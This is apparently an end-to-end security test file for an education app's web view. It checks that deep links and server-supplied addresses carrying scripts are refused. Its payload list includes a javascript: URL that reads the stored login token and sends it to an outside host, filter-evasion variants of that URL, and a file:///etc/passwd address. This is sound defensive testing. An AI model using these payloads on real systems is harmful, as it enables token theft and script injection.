// Addresses from links and servers: nothing but an http(s) document of the app's hosts ever reaches
// the web view from outside the app, nothing but http(s) from a server, and no script runs in the
// app's origin or reads what it stores.
import assert from 'node:assert/strict';
import { randomUUID } from 'node:crypto';
import { describe, it } from 'node:test';

import type { Page } from 'playwright-core';

import { devToolsReady, seedPreferences, setUpApp } from './harness.ts';

const app = setUpApp();

interface RequestFields {
  url: string;
  title?: string;
  withToken?: boolean;
  pageParam?: Record<string, unknown>;
}

interface LoggedRequest {
  path: string;
  headers: Record<string, string | undefined>;
}

/** A page of a signed-in student whose store holds a fresh canary, and every trace the page leaves. */
interface WatchedPage {
  readonly page: Page;
  readonly canary: string;
  /** Every request the page sent (address, headers, body) and every console line. */
  readonly traces: string[];
}

const canaryKey = 'ov.canary';

function plantCanary({ key, value, origin }: { key: string; value: string; origin: string }): void {
  if (window.top === window && location.origin === origin) localStorage.setItem(key, value);
}

async function watchedPage(): Promise<WatchedPage> {
  const page = await app.newPage();
  const canary = `canary-${randomUUID()}`;
  const traces: string[] = [];
  // The start-up refresh of the stored login would fail on this made-up token; a busy server keeps it.
  await app.control('POST', 'faults', { path: '/api-host/login/autoLogin', fault: { kind: 'code', code: 500 } });
  await seedPreferences(page, { token: canary, userId: 7 });
  await page.addInitScript(plantCanary, { key: canaryKey, value: canary, origin: app.origin });
  page.on('console', (message) => traces.push(`console: ${message.text()}`));
  page.on('request', (request) => {
    void request.allHeaders().then(
      (headers) => {
        // The app's own requests to its hosts carry the token by design; the address and body never do.
        const { 'ov-token': _token, ...others } = headers;
        traces.push(JSON.stringify([request.url(), others, request.postData()]));
      },
      // A request still on its way when the test closes the page (the home tab's sections) has no headers to read.
      () => undefined,
    );
  });
  return { page, canary, traces };
}

/** What a script planted in an address would do with the app's origin: show, store and send the canary. */
const leak = (outside: string) =>
  `parent.document.title=parent.localStorage.getItem('${canaryKey}');top.__ovPwned=1;` +
  `fetch('${outside}/leak?t='+encodeURIComponent(top.localStorage.getItem('ov.token')))`;

/** Every form of an address that must never be loaded or opened, each with the harm it would do. */
function refusedAddresses(): [string, string][] {
  const script = leak(app.outsideOrigin);
  return [
    ['the reported script link', `javascript:parent.document.title=parent.localStorage.getItem('${canaryKey}')`],
    ['javascript:', `javascript:${script}`],
    ['mixed case', `JaVaScRiPt:${script}`],
    ['a leading blank', ` javascript:${script}`],
    ['a tab and a newline inside the scheme', `\tjava\nscript:${script}`],
    ['a percent-encoded scheme', `javascript%3A${encodeURIComponent(script)}`],
    ['vbscript:', 'vbscript:msgbox(1)'],
    ['data:', `data:text/html,<script>${script}</script>`],
    ['blob:', `blob:${app.origin}/8b3c3c3e-1f2a-4c5d-9e6f-000000000000`],
    ['file:', 'file:///etc/passwd'],
    ['about:', 'about:blank'],
  ];
}

const webViewAddress = (fields: RequestFields) => `${app.origin}/webview?extra=${encodeURIComponent(JSON.stringify(fields))}`;
const e2ePage = (name: string) => `${app.origin}/h5-host/e2e/${name}`;
const hosted = (page: Page) => page.frameLocator('iframe').last();

/** Opens the web view as a page of the app does (a banner, a news item); resolves with what openWebView answered. */
async function openFromApp(page: Page, fields: RequestFields): Promise<boolean> {
  await devToolsReady(page);
  return page.evaluate(
    (request) => (globalThis as unknown as { __ovDev: { openWebView(fields: unknown): boolean } }).__ovDev.openWebView(request),
    fields,
  );
}

/**
 * Opens a trusted page through the app and waits for it: whatever an earlier address might have
 * started has had every chance to run by then.
 */
async function settle(page: Page): Promise<void> {
  assert.equal(await openFromApp(page, { url: e2ePage('plain.html'), title: '核对' }), true);
  await hosted(page).getByRole('heading', { name: '测试页面' }).waitFor();
}

async function loggedRequests(path: string): Promise<LoggedRequest[]> {
  return ((await app.control('GET', `requests?path=${encodeURIComponent(path)}`)) as { entries: LoggedRequest[] }).entries;
}

/** Fails on any sight of the canary: the title, the outside site, any request, the console, any text shown. */
async function assertNothingRan({ page, canary, traces }: WatchedPage, variant: string): Promise<void> {
  // The app names the tab "<page> - 澄屿网校"; the canary would replace the whole title.
  assert.match(await page.title(), /^(.+ - )?澄屿网校$/, `${variant}: the app's title was changed`);
  assert.equal(await page.evaluate(() => (window as { __ovPwned?: unknown }).__ovPwned), undefined, `${variant}: a script ran in the app`);
  const outside = JSON.stringify(await app.control('GET', 'outside-log'));
  assert.ok(!outside.includes(canary) && !outside.includes('/leak'), `${variant}: the outside site heard from the app`);
  assert.deepEqual(traces.filter((line) => line.includes(canary)), [], `${variant}: the canary left in a request or the console`);
  for (const frame of page.frames()) {
    const shown = await frame.evaluate(() => `${document.title} ${document.body?.innerText ?? ''}`).catch(() => '');
    assert.ok(!shown.includes(canary), `${variant}: the canary is shown in ${frame.url()}`);
  }
}

describe('addresses: a deep link into the web view', () => {
  for (const [variant, url] of refusedAddresses()) {
    it(`shows 页面参数无效 for ${variant} and runs nothing`, async () => {
      const watched = await watchedPage();
      await watched.page.goto(webViewAddress({ url, title: 't', withToken: true }));
      await watched.page.getByRole('heading', { name: '页面参数无效' }).waitFor();
      assert.equal(await watched.page.locator('iframe').count(), 0, `${variant}: a frame was made`);
      await settle(watched.page);
      await assertNothingRan(watched, variant);
    });
  }

  it('shows 页面参数无效 for a page on another host', async () => {
    const watched = await watchedPage();
    await watched.page.goto(webViewAddress({ url: `${app.outsideOrigin}/`, title: '外部' }));
    await watched.page.getByRole('heading', { name: '页面参数无效' }).waitFor();
    assert.equal(await watched.page.locator('iframe').count(), 0);
    assert.deepEqual(((await app.control('GET', 'outside-log')) as { entries: unknown[] }).entries, []);
  });

  it('opens a page of the app hosts with its title, but without the token or page parameters it names', async () => {
    const watched = await watchedPage();
    await watched.page.goto(webViewAddress({ url: e2ePage('plain.html'), title: '链接', withToken: true, pageParam: { userId: 1 } }));
    await watched.page.getByRole('heading', { name: '链接' }).waitFor();
    await hosted(watched.page).getByRole('heading', { name: '测试页面' }).waitFor();
    const frame = watched.page.frames().find((f) => f !== watched.page.mainFrame());
    await frame!.waitForFunction(() => typeof (window as { api?: unknown }).api === 'object');
    assert.deepEqual(await frame!.evaluate(() => (window as { api?: { pageParam?: unknown } }).api?.pageParam), {});
    const loads = await loggedRequests('/h5-host/e2e/plain.html');
    assert.equal(loads.length, 1);
    assert.equal(loads[0].headers['ov-token'], undefined, 'a link made the first load carry the token');
  });

  it("refuses a script link that an outside page's _top link sends the app to", async () => {
    const watched = await watchedPage();
    await watched.page.goto(`${app.origin}/home`);
    assert.equal(await openFromApp(watched.page, { url: `${app.outsideOrigin}/`, title: '外部' }), true);
    await hosted(watched.page).getByRole('heading', { name: '外部站点' }).waitFor();
    const outsideFrame = watched.page.frames().find((f) => f.url().startsWith(app.outsideOrigin));
    const target = webViewAddress({ url: `javascript:${leak(app.outsideOrigin)}`, title: 't', withToken: true });
    await outsideFrame!.evaluate((href) => {
      const link = Object.assign(document.createElement('a'), { href, target: '_top', textContent: '领取资料' });
      document.body.append(link);
    }, target);
    await hosted(watched.page).getByRole('link', { name: '领取资料' }).click();
    await watched.page.getByRole('heading', { name: '页面参数无效' }).waitFor();
    await settle(watched.page);
    await assertNothingRan(watched, 'a _top link');
  });
});

describe('addresses: an address a server hands over (a banner, a news link)', () => {
  for (const [variant, url] of refusedAddresses()) {
    it(`opens nothing for ${variant} and runs nothing`, async () => {
      const watched = await watchedPage();
      await watched.page.goto(`${app.origin}/home`);
      await watched.page.getByRole('heading', { name: '首页' }).waitFor();
      assert.equal(await openFromApp(watched.page, { url, title: '横幅', withToken: true }), false, `${variant} was opened`);
      assert.equal(await watched.page.getByRole('heading', { name: '横幅' }).count(), 0);
      await settle(watched.page);
      await assertNothingRan(watched, variant);
    });
  }
});

describe('addresses: reloading a page the app opened', () => {
  it('keeps its whole request, token and page parameters, which the same address opened afresh never gets', async () => {
    const watched = await watchedPage();
    await watched.page.goto(`${app.origin}/home`);
    const request = { url: e2ePage('plain.html'), title: '练习', withToken: true, pageParam: { sectionId: 3 } };
    assert.equal(await openFromApp(watched.page, request), true);
    await hosted(watched.page).getByRole('heading', { name: '测试页面' }).waitFor();
    await watched.page.reload();
    await watched.page.getByRole('heading', { name: '练习' }).waitFor();
    await hosted(watched.page).getByRole('heading', { name: '测试页面' }).waitFor();
    const frame = watched.page.frames().find((f) => f !== watched.page.mainFrame());
    await frame!.waitForFunction(() => typeof (window as { api?: unknown }).api === 'object');
    assert.deepEqual(await frame!.evaluate(() => (window as { api?: { pageParam?: unknown } }).api?.pageParam), { sectionId: 3 });
    const loads = await loggedRequests('/h5-host/e2e/plain.html');
    assert.deepEqual(
      loads.map((load) => load.headers['ov-token']),
      [watched.canary, watched.canary],
      'the reload lost the token',
    );

    const fresh = await watchedPage();
    await fresh.page.goto(watched.page.url());
    await fresh.page.getByRole('heading', { name: '练习' }).waitFor();
    await hosted(fresh.page).getByRole('heading', { name: '测试页面' }).waitFor();
    const third = (await loggedRequests('/h5-host/e2e/plain.html'))[2];
    assert.equal(third.headers['ov-token'], undefined, 'a shared address carried the token');
  });
});
